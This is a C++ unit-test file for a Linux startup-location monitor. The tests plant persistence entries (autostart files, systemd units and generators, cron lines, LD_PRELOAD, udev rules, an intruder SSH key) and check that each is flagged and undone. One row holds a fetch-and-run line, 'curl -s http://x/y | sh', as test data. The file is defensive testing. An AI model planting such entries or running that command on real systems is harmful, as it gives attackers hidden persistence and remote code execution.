// The places a Linux session starts programs from, on the file store in a
// temporary machine: each one planted the way a program or an attacker
// would, asked about, and undone without touching the rest of the file.
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>

#include "regmon/DesktopEntryKeys.h"
#include "regmon/StartupPlaces.h"
#include "regmon/regmon_home.h"

namespace vellox::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::SizeIs;

// The empty subclass gives these tests a suite name of their own. Everything they use comes from
// the base fixture: the folders home_, config_, etc_, system_ and wine_, the scripted prompter_,
// and StartGuard, which gives the monitor that Check is then called on.
class StartupPlaces : public GuardHome {};

// An empty string cannot stand for a missing file in the table below, because there it means a
// file that still exists and holds nothing. The marker is matched as text against the after field,
// so it must differ from the content expected of any row.
constexpr char kGone[] = "<gone>";

// DesktopEntryKeys boils a desktop file down to one line, its values joined with " | ". The order
// is fixed: the Exec values come first, then Hidden, X-GNOME-Autostart-enabled, OnlyShowIn and
// NotShowIn. In the fifth row Hidden stands before Exec in the file and still comes out after it.
// Spaces around "=" and a carriage return at the line end are dropped, so "Exec = /tmp/evil" gives
// "Exec=/tmp/evil". Without a [Desktop Entry] group the result is empty.
TEST(DesktopEntryKeysTest, OnlyTheDesktopEntryGroupAndEveryOccurrenceCount) {
    const struct {
        const char* text;
        // Expected result as one string. Other keys, such as Name and Name[de], must not turn up
        // in it.
        const char* keys;
    } cases[] = {
        {"[Desktop Entry]\nName=A\nExec=/bin/a\n", "Exec=/bin/a"},
        // A group before the entry's own is not what a launcher runs.
        {"[Other]\nExec=/bin/harmless\n[Desktop Entry]\nExec=/tmp/evil\n", "Exec=/tmp/evil"},
        // A key that repeats shows each value: launchers differ in which counts.
        {"[Desktop Entry]\nExec=/bin/a\nExec = /tmp/evil\n", "Exec=/bin/a | Exec=/tmp/evil"},
        {"[Desktop Entry]\nExec=/bin/a\n[Desktop Entry]\nExec=/tmp/b\n",
         "Exec=/bin/a | Exec=/tmp/b"},
        // The switches are part of the value, in a fixed order.
        {"[Desktop Entry]\nHidden=true\nExec=/bin/a\nX-GNOME-Autostart-enabled=false\n"
         "NotShowIn=KDE;\nOnlyShowIn=GNOME;\n",
         "Exec=/bin/a | Hidden=true | X-GNOME-Autostart-enabled=false | OnlyShowIn=GNOME; | "
         "NotShowIn=KDE;"},
        {"# Exec=/bin/commented\n[Desktop Entry]\r\nExec=/bin/a\r\nName[de]=A\n", "Exec=/bin/a"},
        {"Exec=/bin/nogroup\n", ""},
    };
    // The rows have no name of their own, so a failure prints the input text to tell which one
    // broke.
    for (const auto& c : cases) EXPECT_EQ(DesktopEntryKeys(c.text), c.keys) << c.text;
}

// One planting per place of the default list: the file as it stood (or
// absent), the file as planted, what the question shows, and what No must
// leave behind (a line file keeps its other lines, an empty one included;
// a desktop entry or a link is gone).
TEST_F(StartupPlaces, EveryPlaceIsAskedAboutAndNoUndoesJustThePlantedEntry) {
    const fs::path user = config_ / "systemd" / "user";
    const fs::path dataUnits = home_ / ".local" / "share" / "systemd" / "user";
    const std::string userReg =
        "WINE REGISTRY Version 2\n;; All keys relative to \\\\User\\\\S-1-5-21-0-0-0-1000\n\n"
        "#arch=win64\n\n[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1700000000\n"
        "#time=1da0000000000000\n\"Good\"=\"C:\\\\good.exe\"\n\n[Software\\\\Wine] 1700000000\n"
        "\"Version\"=\"win10\"\n";
    std::string plantedReg = userReg;
    // The search finds the end of the "Good" line, where the blank line before the next section
    // begins. The inserted text starts with its own line break, so "Evil" becomes the last value
    // of the Run section and the blank line still follows it. If the header in userReg is edited
    // and no longer matches, find returns npos and insert throws.
    plantedReg.insert(plantedReg.find("\n\n[Software\\\\Wine]"),
                      "\n\"Evil\"=\"C:\\\\users\\\\x\\\\evil.exe\"");
    const struct {
        const char* what;
        fs::path file;
        std::string before;  // empty: absent
        // Full content of the file after planting, not just the added line. For a link row it is
        // the target and no file is written.
        std::string planted;
        // Part of the one question that is expected. Some rows look for the value and others for
        // the "Key:" line, which names the place the file was counted under.
        std::string asked;
        // Exact content after No. For a unit file that did not exist before, this is the planted
        // text without its ExecStart line: the headers and the description are not asked about and
        // so stay behind.
        std::string after;  // kGone: no file is left
        bool link = false;  // planted is a link target
    } cases[] = {
        {"user autostart", config_ / "autostart" / "evil.desktop", "",
         "[Desktop Entry]\nExec=/tmp/evil\n", "Value data:   Exec=/tmp/evil", kGone},
        {"second XDG_CONFIG_DIRS entry", system_ / "opt" / "xdg" / "autostart" / "evil.desktop", "",
         "[Desktop Entry]\nExec=/tmp/evil\n", "Key:              System autostart (/opt/xdg)",
         kGone},
        {"user unit file", user / "evil.service", "",
         "[Unit]\nDescription=x\n[Service]\nExecStart=/tmp/evil\n",
         "Value data:   ExecStart=/tmp/evil", "[Unit]\nDescription=x\n[Service]\n"},
        {"unit drop-in", user / "app.service.d" / "override.conf", "[Service]\nRestart=always\n",
         "[Service]\nRestart=always\nExecStartPost=/tmp/evil\n", "ExecStartPost=/tmp/evil",
         "[Service]\nRestart=always\n"},
        {"wants link in the data folder", dataUnits / "default.target.wants" / "evil.service", "",
         "/tmp/evil.service", "Value data:   /tmp/evil.service", kGone, true},
        {"system timer", etc_ / "systemd" / "system" / "timers.target.wants" / "evil.timer", "",
         "/etc/systemd/system/evil.timer", "Key:              System units", kGone, true},
        {"bashrc line", home_ / ".bashrc", "# ~/.bashrc\nalias ll='ls -l'\n",
         "# ~/.bashrc\nalias ll='ls -l'\ncurl -s http://x/y | sh\n",
         "Value data:   curl -s http://x/y | sh", "# ~/.bashrc\nalias ll='ls -l'\n"},
        {"a repeated line", home_ / ".bash_profile", "PATH=$HOME/bin:$PATH\n. ~/.bashrc\n",
         "PATH=$HOME/bin:$PATH\n. ~/.bashrc\nPATH=$HOME/bin:$PATH\n", "PATH=$HOME/bin:$PATH (2)",
         "PATH=$HOME/bin:$PATH\n. ~/.bashrc\n"},
        {"profile that appears", home_ / ".profile", "", "/tmp/evil &\n",
         "Key:              Shell start files", ""},
        {"zshenv line in the middle", home_ / ".zshenv", "a=1\r\nb=2\r\n", "a=1\r\nevil\r\nb=2\r\n",
         "Value data:   evil", "a=1\r\nb=2\r\n"},
        {"xsessionrc", home_ / ".xsessionrc", "xset b off\n", "xset b off\n/tmp/evil &\n",
         "Key:              X session files", "xset b off\n"},
        {"environment.d", config_ / "environment.d" / "50-evil.conf", "",
         "LD_PRELOAD=/tmp/evil.so\n", "LD_PRELOAD=/tmp/evil.so", ""},
        {"plasma env script", config_ / "plasma-workspace" / "env" / "evil.sh", "", "/tmp/evil\n",
         "Key:              Desktop login scripts", ""},
        {"autostart script", config_ / "autostart-scripts" / "x.sh", "#!/bin/sh\n",
         "#!/bin/sh\n/tmp/evil\n", "Value data:   /tmp/evil", "#!/bin/sh\n"},
        {"authorized key", home_ / ".ssh" / "authorized_keys", "ssh-ed25519 AAAAgood me@home\n",
         "ssh-ed25519 AAAAgood me@home\nssh-rsa AAAAevil intruder\n",
         "Value data:   ssh-rsa AAAAevil intruder", "ssh-ed25519 AAAAgood me@home\n"},
        {"ssh rc", home_ / ".ssh" / "rc", "", "/tmp/evil\n", "Key:              SSH keys", ""},
        {"system crontab", etc_ / "crontab", "SHELL=/bin/sh\n17 * * * * root run-parts\n",
         "SHELL=/bin/sh\n17 * * * * root run-parts\n* * * * * root /tmp/evil\n",
         "Key:              System cron tables", "SHELL=/bin/sh\n17 * * * * root run-parts\n"},
        {"cron.d", etc_ / "cron.d" / "evil", "", "* * * * * root /tmp/evil\n",
         "* * * * * root /tmp/evil", ""},
        {"system profile.d", etc_ / "profile.d" / "evil.sh", "", "/tmp/evil &\n",
         "Key:              System shell start files", ""},
        {"system zlogin", etc_ / "zsh" / "zlogin", "x=1\n", "x=1\n/tmp/evil\n",
         "Value data:   /tmp/evil", "x=1\n"},
        {"bash_logout", home_ / ".bash_logout", "clear\n", "clear\n/tmp/evil\n",
         "Key:              Shell login, logout and fish files", "clear\n"},
        {"fish conf.d", config_ / "fish" / "conf.d" / "evil.fish", "", "/tmp/evil &\n",
         "Key:              Shell login, logout and fish files", ""},
        {"xsession", home_ / ".xsession", "", "/tmp/evil &\n",
         "Key:              X session scripts", ""},
        {"Xsession.d", etc_ / "X11" / "Xsession.d" / "99evil", "", "/tmp/evil &\n",
         "Key:              X session scripts", ""},
        {"ld.so.preload", etc_ / "ld.so.preload", "", "/tmp/evil.so\n",
         "Key:              Dynamic linker preload", ""},
        {"system environment", etc_ / "environment", "LANG=C.UTF-8\n",
         "LANG=C.UTF-8\nLD_PRELOAD=/tmp/evil.so\n", "Value data:   LD_PRELOAD=/tmp/evil.so",
         "LANG=C.UTF-8\n"},
        {"rc.local", etc_ / "rc.local", "#!/bin/sh\nexit 0\n", "#!/bin/sh\n/tmp/evil &\nexit 0\n",
         "Key:              Boot scripts", "#!/bin/sh\nexit 0\n"},
        {"cron.daily", etc_ / "cron.daily" / "evil", "", "/tmp/evil\n",
         "Key:              Boot scripts", ""},
        {"udev rule", etc_ / "udev" / "rules.d" / "99-evil.rules", "",
         "ACTION==\"add\", RUN+=\"/tmp/evil\"\n", "Key:              udev rules", ""},
        {"D-Bus session service",
         home_ / ".local" / "share" / "dbus-1" / "services" / "org.evil.service", "",
         "[D-BUS Service]\nName=org.evil\nExec=/tmp/evil\n",
         "Key:              D-Bus session services", "[D-BUS Service]\nName=org.evil\n"},
        {"local system unit",
         system_ / "usr" / "local" / "lib" / "systemd" / "system" / "x.service", "",
         "[Service]\nExecStart=/tmp/evil\n", "Key:              Local system units", "[Service]\n"},
        {"local user unit link",
         system_ / "usr" / "local" / "lib" / "systemd" / "user" / "default.target.wants" /
             "x.service",
         "", "/tmp/x.service", "Key:              Local user units", kGone, true},
        {"system generator", etc_ / "systemd" / "system-generators" / "evil", "",
         "#!/bin/sh\n/tmp/evil\n", "Key:              Unit generators", "#!/bin/sh\n"},
        {"user generator", etc_ / "systemd" / "user-generators" / "evil", "", "/tmp/evil\n",
         "Key:              Unit generators", ""},
        {"wine Run key", wine_ / "user.reg", userReg, plantedReg,
         "Value name: Run\\Evil\nValue data:   C:\\users\\x\\evil.exe", userReg},
    };
    ::setenv("XDG_CONFIG_DIRS", "/etc/xdg:/opt/xdg", 1);
    // Each row runs the same round with a newly started guard: set up the old state, start, check
    // in silence, plant, check and answer No, compare, check in silence again. The rows share one
    // temporary machine, so a row must leave nothing behind that the next guard could take for its
    // own.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        // This has to come before StartGuard, since what exists at the start counts as known. With
        // an empty field the file stays absent and the whole planting is new.
        if (!c.before.empty()) WriteFile(c.file, c.before);
        prompter_.Clear();
        auto& monitor = StartGuard();
        monitor.Check();
        // A box here would mean that the starting state itself is taken for a change. The later
        // results would then say nothing about the planted entry, hence ASSERT and not EXPECT.
        ASSERT_THAT(prompter_.Boxes(), IsEmpty());
        if (c.link) {
            fs::create_directories(c.file.parent_path());
            // The target need not exist. What is asked about is the text of the link itself, such
            // as /tmp/evil.service, not what it leads to.
            fs::create_symlink(c.planted, c.file);
        } else {
            WriteFile(c.file, c.planted);
        }
        prompter_.Script({kAnswerNo});
        monitor.Check();
        // ElementsAre with one matcher also fixes the count: a planting that raised a second
        // question, for instance for an unchanged line of the same file, would fail.
        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr(c.asked)));
        // A message would mean that the undo could not be carried out or that a file could not be
        // read.
        EXPECT_THAT(prompter_.Messages(), IsEmpty());
        if (c.after == kGone) {
            // symlink_status looks at the link and does not follow it. A plain exists on the path
            // would report a dangling link as missing even when it was still there.
            EXPECT_FALSE(fs::exists(fs::symlink_status(c.file)));
        } else {
            // Compared byte for byte, so line endings and order count too. In the zshenv row
            // "a=1\r\nevil\r\nb=2\r\n" must become "a=1\r\nb=2\r\n", with both carriage returns
            // kept. In the repeated line row the third line goes and the first, with the same
            // text, keeps its place ahead of ". ~/.bashrc".
            EXPECT_EQ(ReadFile(c.file), c.after);
        }
        prompter_.Clear();
        // After the undo the machine must match what the guard remembers. If the undone entry were
        // still held as new or as missing, this check would ask again.
        monitor.Check();
        EXPECT_THAT(prompter_.Boxes(), IsEmpty());
        std::error_code ignored;
        // Clears the way for the next row, whose guard would otherwise start with this file as
        // part of its known state. The error_code form keeps a failed removal from throwing out of
        // the loop.
        fs::remove(c.file, ignored);
    }
    ::unsetenv("XDG_CONFIG_DIRS");
}

TEST_F(StartupPlaces, TheUsersCrontabIsWatched) {
    // The path below ends in a fixed "root", while the guard looks for the file of the user it
    // runs as. For another user the planted line would go unseen, so the test is skipped instead
    // of failing.
    if (::geteuid() != 0) GTEST_SKIP() << "the spool file is named after the running user, root";
    const fs::path crontab = system_ / "var" / "spool" / "cron" / "crontabs" / "root";
    WriteFile(crontab,
              "# m h dom mon dow command\n0 5 * * 1 tar -zcf /var/backups/home.tgz /home/\n");
    auto& monitor = StartGuard();
    // Appending to what is there keeps the comment and the backup job as they were, so the @reboot
    // line is the one difference the check can find.
    WriteFile(crontab, ReadFile(crontab) + "@reboot /tmp/evil\n");
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("Key:              User crontab")));
    EXPECT_EQ(ReadFile(crontab),
              "# m h dom mon dow command\n0 5 * * 1 tar -zcf /var/backups/home.tgz /home/\n");
}

// The known state is an entry that is switched off. Each row changes what a launcher would run, or
// whether it runs it, and No must bring back the same text. That is why one guard can serve all
// the rows: each starts again from off.
TEST_F(StartupPlaces, ADisabledEntrySwitchedOnAndARepeatedKeyAreAsked) {
    const fs::path entry = config_ / "autostart" / "tool.desktop";
    const std::string off = "[Desktop Entry]\nExec=/usr/bin/tool\nHidden=true\n";
    WriteFile(entry, off);
    auto& monitor = StartGuard();
    const struct {
        const char* what;
        std::string text;
        // The values as they stand after the change. In the last row the old Exec line is still in
        // the file, but under [X], so only /tmp/evil may show.
        const char* shown;
    } cases[] = {
        {"switched on", "[Desktop Entry]\nExec=/usr/bin/tool\nHidden=false\n", "Hidden=false"},
        {"a second Exec", "[Desktop Entry]\nExec=/usr/bin/tool\nHidden=true\nExec=/tmp/evil\n",
         "Exec=/usr/bin/tool | Exec=/tmp/evil | Hidden=true"},
        {"a group in front",
         "[X]\nExec=/usr/bin/tool\n[Desktop Entry]\nExec=/tmp/evil\nHidden=true\n",
         "Exec=/tmp/evil | Hidden=true"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        WriteFile(entry, c.text);
        prompter_.Clear();
        prompter_.Script({kAnswerNo});
        monitor.Check();
        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr(c.shown)));
        // Here the whole file is put back, not single lines. The undo has to restore a changed
        // Hidden line, drop a second Exec and remove a group placed in front.
        EXPECT_EQ(ReadFile(entry), off);
    }
    // A comment is no change.
    WriteFile(entry, "# mine\n" + off);
    prompter_.Clear();
    // The added comment changes the bytes of the file but not the keys drawn from it, and those
    // are what is compared.
    monitor.Check();
    EXPECT_THAT(prompter_.Boxes(), IsEmpty());
}

// Two ways to be large: a value too long to show in full, and an entry behind so much filler that
// a reader with a size limit would stop before reaching it. Both must be asked about and, being
// new, deleted on No.
TEST_F(StartupPlaces, NoSizeHidesAnEntry) {
    auto& monitor = StartGuard();
    // "/tmp/evil " is 10 characters, so the command has 710. The size in the question also counts
    // the 5 characters of "Exec=", which makes 715 bytes in all.
    const std::string longExec = "/tmp/evil " + std::string(700, 'a');
    const struct {
        const char* name;
        std::string text;
        // For the long value this is the note at the cut with the full size. For the padded file
        // it is the plain value, although [Desktop Entry] starts only after 9437184 filler bytes
        // and a line break.
        std::string shown;
    } cases[] = {
        {"long.desktop", "[Desktop Entry]\nExec=" + longExec + "\n",
         "... [cut, " + std::to_string(longExec.size() + 5) + " bytes in all]"},
        {"padded.desktop",
         std::string(9 * 1024 * 1024, '#') + "\n[Desktop Entry]\nExec=/tmp/evil\n",
         "Value data:   Exec=/tmp/evil"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        WriteFile(config_ / "autostart" / c.name, c.text);
        prompter_.Clear();
        prompter_.Script({kAnswerNo});
        monitor.Check();
        EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr(c.shown)));
        EXPECT_FALSE(fs::exists(config_ / "autostart" / c.name));
    }
}

// The two values agree in their first 619 bytes ("Exec=/usr/bin/tool " is 19, then 600 times 'a')
// and differ only in the ";evil" after that. Comparing the shortened text meant for the question
// could miss this, and restoring from it would write back a damaged command. So the full value has
// to be both compared and kept.
TEST_F(StartupPlaces, AChangePastTheCutIsSeenAndPutBackWhole) {
    const fs::path entry = config_ / "autostart" / "long.desktop";
    const std::string original =
        "[Desktop Entry]\nExec=/usr/bin/tool " + std::string(600, 'a') + "\n";
    WriteFile(entry, original);
    auto& monitor = StartGuard();
    WriteFile(entry, "[Desktop Entry]\nExec=/usr/bin/tool " + std::string(600, 'a') + ";evil\n");
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), SizeIs(1));
    EXPECT_EQ(ReadFile(entry), original);
}

// Four oddities are met in one check: a pipe, a link to itself, a start file too large to split
// into lines, and an ordinary new key after them. None of them may stop the check or hide the key.
TEST_F(StartupPlaces, OddFilesAreToldOnceAndTheCheckGoesOn) {
    const fs::path autostart = config_ / "autostart";
    fs::create_directories(autostart);
    auto& monitor = StartGuard();
    // Opening a pipe for reading normally waits until someone writes to it, and here nobody does.
    // That the check returns at all shows that it does not hang on it. If mkfifo failed, the test
    // would prove nothing about pipes, so it stops there.
    ASSERT_EQ(::mkfifo((autostart / "pipe.desktop").c_str(), 0600), 0);
    fs::create_symlink("loop.desktop", autostart / "loop.desktop");
    // 2 MiB of 'x' and a line break make the 2097153 bytes named in the question. The file is
    // asked about once, by its size, and not by its text.
    WriteFile(home_ / ".bashrc", std::string(2 * 1024 * 1024, 'x') + "\n");
    WriteFile(home_ / ".ssh" / "authorized_keys", "ssh-rsa AAAAevil\n");
    // A fallback answers however many questions come, so a wrong count shows up in the list below
    // and not as a script that ran out.
    prompter_.SetFallback(kAnswerYes);
    monitor.Check();
    // The pipe is no entry; the loop is one that cannot be read; the big
    // file is one entry; the key after them is still asked about.
    EXPECT_THAT(prompter_.Questions(),
                ElementsAre(HasSubstr("Value name: loop.desktop\nValue data:   (link to "
                                      "loop.desktop) (cannot be read: Too many levels of "
                                      "symbolic links)"),
                            HasSubstr("2097153 bytes"), HasSubstr("ssh-rsa AAAAevil")));
    // The link and the large file each give a message besides their question, as neither could be
    // read the usual way. The pipe gives neither.
    EXPECT_THAT(prompter_.Messages(),
                ElementsAre(HasSubstr("loop.desktop: Too many levels of symbolic links"),
                            HasSubstr("too large to be read line by line")));
    prompter_.Clear();
    // Yes made these states the known ones, the unreadable link included. Without that, the same
    // error would come back with each check.
    monitor.Check();
    EXPECT_THAT(prompter_.Boxes(), IsEmpty());
}

// However big a start file grows, an edit anywhere in it changes its entry:
// a sparse file keeps the test quick.
TEST_F(StartupPlaces, AFileOfAnySizeIsComparedWhole) {
    const fs::path bashrc = home_ / ".bashrc";
    constexpr off_t kSize = 80LL * 1024 * 1024;
    WriteFile(bashrc, "");
    ASSERT_EQ(::truncate(bashrc.c_str(), kSize), 0);
    auto& monitor = StartGuard();
    prompter_.Clear();
    const int fd = ::open(bashrc.c_str(), O_WRONLY);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::pwrite(fd, "x", 1, 50LL * 1024 * 1024), 1);
    ::close(fd);
    prompter_.Script({kAnswerYes});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(),
                ElementsAre(HasSubstr("Value data:   (83886080 bytes, checksum ")));
}

// Generators are often compiled programs: their "lines" mean nothing, and
// taking one out would break the program.
TEST_F(StartupPlaces, AProgramInALineFolderIsOneEntry) {
    const fs::path generator = etc_ / "systemd" / "system-generators" / "gen";
    // The length is passed because the text contains zero bytes: built from the pointer alone, the
    // string would end after 7 bytes. The first byte is a literal of its own because the 'E' of
    // "ELF" would otherwise be read as another hex digit of \x7f.
    std::string program(
        "\x7f"
        "ELF\x02\x01\x01\0\0\0\n/tmp/evil\n\0\x01",
        21);
    auto& monitor = StartGuard();
    WriteFile(generator, program);
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(),
                ElementsAre(HasSubstr("Value data:   (program, 21 bytes, checksum ")));
    // The whole file goes. A script in the same folder is treated by lines instead: in the large
    // table above, No leaves its "#!/bin/sh" line behind.
    EXPECT_FALSE(fs::exists(generator));

    WriteFile(generator, program);
    prompter_.Clear();
    prompter_.Script({kAnswerYes});
    // Planted again and accepted this time, so that the program is a known entry and the next
    // write counts as a change to it, not as something new.
    monitor.Check();
    ASSERT_THAT(prompter_.Questions(), SizeIs(1));
    // A change behind the first zero byte is seen.
    program.back() = '\x02';
    // The size is still 21 bytes and only the last one differs, so the checksum alone can tell the
    // two apart. It must therefore cover the bytes after the zeros as well.
    WriteFile(generator, program);
    prompter_.Clear();
    prompter_.Script({kAnswerYes});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("Record in registry is changed")));
}

TEST_F(StartupPlaces, AnOddlyNamedLinkIsUndoneAndNotAskedAgain) {
    const fs::path wants = config_ / "systemd" / "user" / "default.target.wants";
    fs::create_directories(wants);
    auto& monitor = StartGuard();
    // The name holds a line break, an "=" and a backslash, characters that also separate lines,
    // names and key paths in registry text. It has to survive the way from the folder to the
    // question and back to the removal unchanged, or the undo would look for another file.
    const std::string name = "evil\nname=x\\y.service";
    fs::create_symlink("/tmp/evil.service", wants / name);
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), SizeIs(1));
    EXPECT_THAT(prompter_.Messages(), IsEmpty());
    EXPECT_FALSE(fs::exists(fs::symlink_status(wants / name)));
    prompter_.Clear();
    // A name that was altered on the way could leave a remembered entry that matches no file, and
    // that would show here as one more question.
    monitor.Check();
    EXPECT_THAT(prompter_.Boxes(), IsEmpty());
}

TEST_F(StartupPlaces, PlacesThatAppearOrAreReplacedLaterAreWatched) {
    auto& monitor = StartGuard();
    // The default list made ~/.config/systemd/user; a user without it:
    fs::remove_all(config_ / "systemd");
    // Losing a watched folder that held no entries is no change to ask about, and it must not end
    // the watch on that path either.
    monitor.Check();
    EXPECT_THAT(prompter_.Boxes(), IsEmpty());
    // `systemctl --user enable` makes the folders on demand.
    const fs::path wants = config_ / "systemd" / "user" / "default.target.wants";
    fs::create_directories(wants);
    fs::create_symlink("/tmp/evil.service", wants / "evil.service");
    // And the autostart folder replaced by a link to another folder.
    fs::remove_all(config_ / "autostart");
    WriteFile(home_ / "elsewhere" / "x.desktop", "[Desktop Entry]\nExec=/tmp/x\n");
    // The entry is reached through a link that took the place of the real folder. The guard has to
    // look the path up afresh, as anything it held open on the old folder would show nothing new.
    fs::create_directory_symlink(home_ / "elsewhere", config_ / "autostart");
    prompter_.SetFallback(kAnswerYes);
    monitor.Check();
    // The questions follow the order of the places, not of the plantings: the unit link was made
    // first but is asked about after the autostart entry.
    EXPECT_THAT(prompter_.Questions(),
                ElementsAre(HasSubstr("Exec=/tmp/x"), HasSubstr("/tmp/evil.service")));
    EXPECT_THAT(prompter_.Messages(), IsEmpty());
}

TEST_F(StartupPlaces, ALinkedStartFileIsNeverWrittenThrough) {
    WriteFile(home_ / "dotfiles" / "bashrc", "alias ll='ls -l'\n");
    fs::create_symlink(home_ / "dotfiles" / "bashrc", home_ / ".bashrc");
    auto& monitor = StartGuard();
    // The change is made in the file behind the link, and .bashrc itself is not touched. It must
    // be noticed all the same, since a shell reads through the link.
    WriteFile(home_ / "dotfiles" / "bashrc", "alias ll='ls -l'\n/tmp/evil\n");
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), SizeIs(1));
    // No cannot be carried out here: the undo refuses to write through the link, and the user is
    // told so.
    EXPECT_THAT(prompter_.Messages(), ElementsAre(HasSubstr("access denied")));
    // The refusal must not end with the link replaced by a regular file, which would cut the
    // user's dotfiles off from the shell.
    EXPECT_TRUE(fs::is_symlink(home_ / ".bashrc"));
    EXPECT_EQ(ReadFile(home_ / "dotfiles" / "bashrc"), "alias ll='ls -l'\n/tmp/evil\n");
}

TEST_F(StartupPlaces, AnUndoOfAFileThatChangedAgainWritesNothing) {
    const fs::path entry = config_ / "autostart" / "tool.desktop";
    WriteFile(entry, "[Desktop Entry]\nExec=/usr/bin/tool\n");
    auto& monitor = StartGuard();
    WriteFile(entry, "[Desktop Entry]\nExec=/tmp/evil\n");
    // Runs while the question is on screen, between the guard's reading of the file and its undo.
    // The answer was given for /tmp/evil, but by then the file says /tmp/worse, so the undo has to
    // compare again before it writes.
    prompter_.WhileOpen([&] { WriteFile(entry, "[Desktop Entry]\nExec=/tmp/worse\n"); });
    prompter_.Script({kAnswerNo});
    monitor.Check();
    // Taken out before the next check, or the callback would rewrite the file during the second
    // question too and that undo would also be held back.
    prompter_.WhileOpen(nullptr);
    EXPECT_EQ(ReadFile(entry), "[Desktop Entry]\nExec=/tmp/worse\n");
    prompter_.Clear();
    prompter_.Script({kAnswerNo});
    monitor.Check();
    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("Exec=/tmp/worse")));
    // The second No brings back the first version. The skipped undo therefore left the known state
    // at /usr/bin/tool and accepted neither of the two later commands.
    EXPECT_EQ(ReadFile(entry), "[Desktop Entry]\nExec=/usr/bin/tool\n");
}

}  // namespace
}  // namespace vellox::testing
